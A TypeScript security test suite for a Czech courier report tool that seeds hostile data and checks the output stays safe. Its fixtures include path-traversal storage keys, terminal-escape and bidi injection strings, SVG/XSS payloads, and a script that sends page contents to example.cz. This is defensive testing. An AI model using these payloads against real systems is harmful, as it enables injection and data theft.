import { mkdir, mkdtemp, readdir, readFile, rm, stat, symlink, writeFile } from 'node:fs/promises';
import os from 'node:os';
import path from 'node:path';
import { pathToFileURL } from 'node:url';

import { createClient } from '@supabase/supabase-js';
import { parse } from 'csv-parse/sync';
import type { Browser } from 'playwright-core';
import sharp from 'sharp';
import WebSocket from 'ws';

import { launchBrowser } from '../../e2e/support/browser';
import { type FaultProxy, startFaultProxy } from '../../test/fault-proxy';
import { startTestBackend, type TestBackend } from '../../test/local-backend';
import { runTool, type ToolRun } from './run-tool';
import { tableCells } from './table-cells';

/**
 * A day a hostile courier wrote: rows naming paths of the project, other couriers' photos and
 * objects that are no photos, a name and a route that talk to the terminal, a count no JSON
 * number holds. The rows go in as the service role, so the couriers' own insert rule plays no part.
 */
const DAY = '2026-12-19';
const ROUTE = 'trasa/../../ven';
const COURIER = { email: 'zly.kuryr@trasko.cz', password: 'zly-kuryr-heslo' };
const NAME = 'Zlý\u001b]0;převzato\u0007\r\u001b[2KImport hotov\u202e';
const HUGE = '9223372036854775807';
const MiB = 1024 * 1024;

const GOOD = 'H1_invalidCode_1797577260003.jpg';
const HTML_BODY = 'H1_returnPackage_1797577260002.jpg';
const FAKE_JPEG = 'H1_oversized_1797577260004.jpg';
const BIG = 'H1_oversized_1797577260001.jpg';
const PETRAS = 'B201_returnPackage_1797577260005.jpg';
const INVALID_KEYS: [string, 'invalidCode' | 'oversized' | 'returnPackage'][] = [
  ['../../../auth/v1/admin/users?x=.html', 'invalidCode'],
  ['evil/H1_invalidCode_1797577260000.jpg', 'invalidCode'],
  [PETRAS, 'returnPackage'],
  ['H1_oversized_1797577260000.jpg/../../../rest/v1/whitelist', 'oversized'],
  ['H1_invalidCode_%2e%2e.jpg', 'invalidCode'],
  ['H1_invalidCode_1797577260000.jpg#x', 'invalidCode'],
  ['H1_invalidCode_1797577260000.jpg?download=x.html', 'invalidCode'],
];
/** What reaches the terminal as it is: control characters and bidi controls; a line break is the tool's own. */
const RAW_CONTROL = /(?!\n)[\p{Cc}\u202a-\u202e\u2066-\u2069]/u;

let backend: TestBackend;
let proxy: FaultProxy;
let env: Record<string, string>;
let folder: string;
let browser: Browser;
let good: Buffer;

async function upload(key: string, body: Buffer): Promise<void> {
  const objectPath = key.split('/').map(encodeURIComponent).join('/');
  const response = await fetch(`${backend.url}/storage/v1/object/photos/${objectPath}`, {
    method: 'POST',
    headers: {
      apikey: backend.serviceRoleKey,
      authorization: `Bearer ${backend.serviceRoleKey}`,
      'content-type': 'image/jpeg',
    },
    body: new Uint8Array(body),
  });
  if (response.status !== 200) throw new Error(`upload ${key}: ${response.status} ${await response.text()}`);
}

async function admin(pathAndQuery: string, body: string): Promise<void> {
  const response = await backend.admin(pathAndQuery, { method: 'POST', body });
  if (response.status !== 201)
    throw new Error(`${pathAndQuery}: ${response.status} ${await response.text()}`);
}

/** The courier registers with the name of their choosing, as the app's registration sends it. */
async function hostileCourier(): Promise<string> {
  await admin('whitelist', JSON.stringify({ email: COURIER.email }));
  const client = createClient(backend.url, backend.anonKey, {
    auth: { persistSession: false, autoRefreshToken: false },
    realtime: { transport: WebSocket as never },
  });
  const { data, error } = await client.auth.signUp({ ...COURIER, options: { data: { name: NAME } } });
  if (error !== null || data.user === null) throw new Error(`sign-up: ${JSON.stringify(error)}`);
  return data.user.id;
}

async function hostileDay(): Promise<void> {
  const courierId = await hostileCourier();
  await admin(
    'routes',
    JSON.stringify({ id: ROUTE, routenametag: 'Trasa\u001b[31m\u202eevil', courierid: courierId }),
  );
  await admin('boxes', JSON.stringify({ boxid: 'H1', boxname: 'Box H1', route_id: ROUTE }));
  good = await sharp({ create: { width: 64, height: 48, channels: 3, background: '#a2261d' } })
    .jpeg()
    .toBuffer();
  await upload(GOOD, good);
  await upload(PETRAS, good);
  await upload(
    HTML_BODY,
    Buffer.from('<html><script>fetch("https://example.cz/?" + document.body.innerHTML)</script>'),
  );
  await upload(
    FAKE_JPEG,
    Buffer.concat([Buffer.from([0xff, 0xd8, 0xff]), Buffer.from('<svg onload="alert(1)"/>')]),
  );
  await upload(BIG, Buffer.concat([Buffer.from([0xff, 0xd8, 0xff]), Buffer.alloc(3 * MiB, 7)]));
  await upload(
    'evil/H1_invalidCode_1797577260000.jpg',
    Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'),
  );
  const row = (fileid: string, tag: string) => ({ boxid: 'H1', fileid, tag, shift: 'ranní', date: DAY });
  await admin(
    'photos',
    JSON.stringify([
      row(GOOD, 'invalidCode'),
      row(HTML_BODY, 'returnPackage'),
      row(FAKE_JPEG, 'oversized'),
      ...Array.from({ length: 20 }, () => row(BIG, 'oversized')),
      ...INVALID_KEYS.map(([key, tag]) => row(key, tag)),
    ]),
  );
  // Written as text: JSON.stringify of a JavaScript number would already have lost the digits.
  await admin('missing_items', `{"boxid":"H1","date":"${DAY}","shift":"ranní","count":${HUGE}}`);
}

beforeAll(async () => {
  backend = await startTestBackend();
  proxy = await startFaultProxy(backend.url);
  env = { SUPABASE_URL: proxy.url, SUPABASE_SERVICE_ROLE_KEY: backend.serviceRoleKey };
  folder = await mkdtemp(path.join(os.tmpdir(), 'trasko-report-hostile-'));
  browser = await launchBrowser();
  await hostileDay();
});
afterAll(async () => {
  await browser?.close();
  await proxy?.stop();
  await backend?.stop();
  await rm(folder, { recursive: true, force: true });
});

function report(out: string, ...options: string[]): Promise<ToolRun> {
  return runTool(['report', '--date', DAY, '--route', ROUTE, ...options, '--out', out], env);
}

/** Every file and folder under a folder, as paths relative to it. */
async function tree(root: string): Promise<string[]> {
  const entries = await readdir(root, { recursive: true });
  return entries.map((entry) => entry.split(path.sep).join('/')).sort();
}

const warning = (key: string, what: string): string => `Upozornění: fotka ${key} (box H1): ${what}.`;

describe('report of a day with hostile rows', () => {
  let parent: string;
  let out: string;
  let run: ToolRun;
  beforeAll(async () => {
    parent = path.join(folder, 'den');
    out = path.join(parent, 'vystup');
    proxy.reset();
    run = await report(out, '--max-photo-file-bytes', '1MiB');
  });

  it('is written, and notes each photo that could not be had without failing', () => {
    expect(run.code).toBe(0);
    const lines = run.stderr.split('\n').filter((line) => line !== '');
    expect(lines.filter((line) => line.endsWith(': neplatný klíč.'))).toEqual(
      INVALID_KEYS.map(([key]) => warning(key, 'neplatný klíč')),
    );
    expect(lines.filter((line) => line.includes(BIG))).toEqual(
      Array.from({ length: 20 }, () => warning(BIG, 'větší než limit jedné fotky')),
    );
    expect(lines).toContain(warning(HTML_BODY, 'není fotka JPEG'));
    expect(lines).toContain(warning(FAKE_JPEG, 'není fotka JPEG'));
    expect(lines).toHaveLength(INVALID_KEYS.length + 22);
  });

  it('asks storage only for the valid keys, each once, encoded', () => {
    const storage = proxy.to(/^\/storage\//).map((request) => `${request.method} ${request.target}`);
    expect(storage.sort()).toEqual(
      [GOOD, HTML_BODY, FAKE_JPEG, BIG].map((key) => `GET /storage/v1/object/photos/${key}`).sort(),
    );
    expect(proxy.requests.filter((request) => /x=\.html|whitelist|%2e|evil/i.test(request.target))).toEqual(
      [],
    );
  });

  it('writes nothing outside the folder, and there only the JPEG under a name of its own', async () => {
    expect(await tree(parent)).toEqual([
      'vystup',
      'vystup/photos',
      'vystup/photos/0001.jpg',
      'vystup/report.csv',
      'vystup/report.html',
    ]);
    expect((await readFile(path.join(out, 'photos', '0001.jpg'))).equals(good)).toBe(true);
  });

  it('prints the count exactly and the couriers’ text with its control characters made visible', async () => {
    expect(run.stdout + run.stderr).not.toMatch(RAW_CONTROL);
    // The table wraps long cells to fit 80 columns, within words too: read as cells, spaces aside.
    const cells = tableCells(run.stdout)
      .flat()
      .map((cell) => cell.replaceAll(' ', ''));
    expect(cells).toContain('Zlý\\x1b]0;převzato\\x07\\x0d\\x1b[2KImporthotov\\u202e');
    expect(cells).toContain(HUGE);
    const rows = parse(await readFile(path.join(out, 'report.csv')), {
      bom: true,
      delimiter: ';',
      columns: true,
    }) as Record<string, string>[];
    expect(rows).toHaveLength(1);
    expect(rows[0]?.['Chybějící položky (ranní)']).toBe(HUGE);
    expect(rows[0]?.Fotky).toContain('Neplatný kód');
    expect(rows[0]?.Fotky).toContain('(photos/0001.jpg)');
    expect(rows[0]?.Fotky?.match(/\(neplatný klíč\)/g)).toHaveLength(INVALID_KEYS.length);
  });

  it('opens in Chromium without running anything or loading anything but its own files', async () => {
    const file = path.join(out, 'report.html');
    const context = await browser.newContext();
    context.setDefaultTimeout(60_000);
    const requested: string[] = [];
    context.on('request', (request) => requested.push(request.url()));
    const page = await context.newPage();
    const dialogs: string[] = [];
    page.on('dialog', (dialog) => {
      dialogs.push(dialog.message());
      void dialog.dismiss();
    });
    await page.goto(pathToFileURL(file).href);

    await expect(
      page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content'),
    ).resolves.toBe("default-src 'none'; img-src data:; style-src 'unsafe-inline'");
    await expect(page.locator('script, iframe, object, embed').count()).resolves.toBe(0);
    const links = await page.evaluate(() =>
      Array.from(document.querySelectorAll('[href], [src]')).map((element) => ({
        href: element.getAttribute('href'),
        src: element.getAttribute('src'),
      })),
    );
    const ids = await page.evaluate(() =>
      Array.from(document.querySelectorAll('[id]')).map((element) => element.id),
    );
    for (const { href, src } of links) {
      if (src !== null) expect(src).toMatch(/^data:image\/jpeg;base64,/);
      if (href === null) continue;
      if (href.startsWith('#')) expect(ids).toContain(decodeURIComponent(href.slice(1)));
      else expect(href).toBe('photos/0001.jpg');
    }
    expect(links.filter(({ href }) => href === 'photos/0001.jpg')).toHaveLength(1);
    await expect(page.locator('.absent', { hasText: 'Fotka: neplatný klíč' }).count()).resolves.toBe(
      INVALID_KEYS.length,
    );
    await expect(page.locator('body').innerText()).resolves.toContain(HUGE);
    expect(requested).toEqual([pathToFileURL(file).href]);
    expect(dialogs).toEqual([]);
    await context.close();
  });
});

describe('a report past its size cap', () => {
  it('stops downloading, says so and names the photos not downloaded', async () => {
    const out = path.join(folder, 'limit');
    const run = await report(out, '--max-photo-bytes', '100');
    expect(run.code).toBe(0);
    expect(run.stderr).toContain(warning(GOOD, 'nestaženo, fotky přehledu dosáhly limitu'));
    expect(run.stderr).toMatch(
      /Upozornění: fotky přehledu dosáhly limitu 100 B \(--max-photo-bytes\); \d+ se jich nestáhlo, přehled je uvádí\.\n$/,
    );
    expect(await tree(out)).toEqual(['photos', 'report.csv', 'report.html']);
    await expect(readFile(path.join(out, 'report.html'), 'utf8')).resolves.toContain(
      'Fotka: nestaženo, fotky přehledu dosáhly limitu',
    );
  });

  it.each(['0', '4 GB', '-1', '1.5GiB'])('refuses the size %j', async (size) => {
    const out = path.join(folder, 'spatny-limit');
    expect(await report(out, '--max-photo-bytes', size)).toEqual({
      code: 2,
      stdout: '',
      stderr:
        `Chyba: Limit „${size}“ (--max-photo-bytes) není platný: zadejte počet bajtů, nebo celé číslo ` +
        's jednotkou KiB, MiB či GiB, např. 4GiB.\n',
    });
    await expect(stat(out)).rejects.toThrow('ENOENT');
  });
});

describe('the folder written to', () => {
  it.each(['report.html', 'report.csv', 'photos'])(
    'refuses a symbolic link at %s and writes nothing',
    async (name) => {
      const out = path.join(folder, `odkaz-${name}`);
      const elsewhere = path.join(folder, `jinde-${name}`);
      await mkdir(out);
      if (name === 'photos') await mkdir(elsewhere);
      else await writeFile(elsewhere, 'cizí soubor');
      await symlink(elsewhere, path.join(out, name));
      const run = await report(out);
      expect(run).toEqual({
        code: 1,
        stdout: '',
        stderr:
          `Chyba: ${path.join(out, name)} je symbolický odkaz; přehled ho nenásleduje a nic nezapsal. ` +
          'Odkaz odstraňte, nebo zvolte jinou složku.\n',
      });
      expect(await tree(out)).toEqual([name]);
      if (name === 'photos') expect(await readdir(elsewhere)).toEqual([]);
      else await expect(readFile(elsewhere, 'utf8')).resolves.toBe('cizí soubor');
    },
  );

  it('answers at once when the folder cannot be made', async () => {
    const file = path.join(folder, 'soubor');
    await writeFile(file, '');
    for (const [out, code] of [
      ['/proc/trasko-report', 'ENOENT'],
      [path.join(file, 'vystup'), 'ENOTDIR'],
    ]) {
      const run = await report(out ?? '');
      expect(run.code).toBe(1);
      // In Czech, with the system's code.
      expect(run.stderr).toMatch(
        new RegExp(`^Chyba: Nepodařilo se vytvořit složku ${out}: [^(]+ \\(${code}\\)\n$`),
      );
    }
  });
});
